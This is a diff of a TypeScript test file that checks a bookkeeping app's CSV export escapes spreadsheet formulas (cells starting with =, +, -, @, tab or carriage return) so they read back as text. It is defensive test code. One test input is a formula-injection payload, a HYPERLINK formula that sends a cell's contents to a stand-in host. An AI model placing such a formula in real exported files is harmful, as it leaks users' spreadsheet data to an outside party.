@@ -42,10 +42,17 @@ async function fileText(columns: ExportColumns): Promise<string> {
 
 describe('the CSV text', () => {
   test('a remark with a comma, a quote and a line break reads back unchanged', () => {
-    const remarks = ['a, b', 'say "hi"', 'line one\nline two', 'crlf\r\nend', '"', ',', '=1+1'];
+    const remarks = ['a, b', 'say "hi"', 'line one\nline two', 'crlf\r\nend', '"', ',', '1=1'];
     const text = csvRecords(columnsOf(remarks.map((remark) => ({ ...lunch, remark }))), 0, 7);
     expect(parse(text).map((row) => row[4])).toEqual(remarks);
     expect(parse(text).every((row) => row.length === 5)).toBe(true);
+  });
+
+  test('formula texts in a remark or a category read back as text; amounts stay numbers', () => {
+    const bill = { ...lunch, category: '@餐饮', remark: '=1+1', amount: 12.5 };
+    expect(parse(csvRecords(columnsOf([bill]), 0, 1))).toEqual([
+      ['2024-03-05 14:07:09', '支出', "'@餐饮", '12.5', "'=1+1"],
+    ]);
   });
 
   test('a category name with a comma stays one field', () => {
@@ -60,6 +67,15 @@ describe('the CSV text', () => {
     ['a"b', '"a""b"'],
     ['a\nb', '"a\nb"'],
     ['a\rb', '"a\rb"'],
+    // What a spreadsheet app would run as a formula is written as text.
+    ['=1+1', "'=1+1"],
+    ['+86 123', "'+86 123"],
+    ['-5', "'-5"],
+    ['@SUM(A1)', "'@SUM(A1)"],
+    ['\t=1+1', "'\t=1+1"],
+    ['\r=1+1', '"\'\r=1+1"'],
+    ['=HYPERLINK("http://x?leak="&A1,"点")', '"\'=HYPERLINK(""http://x?leak=""&A1,""点"")"'],
+    ['a=b', 'a=b'],
   ])('field %j is written as %j', (text, written) => {
     expect(csvField(text)).toBe(written);
   });
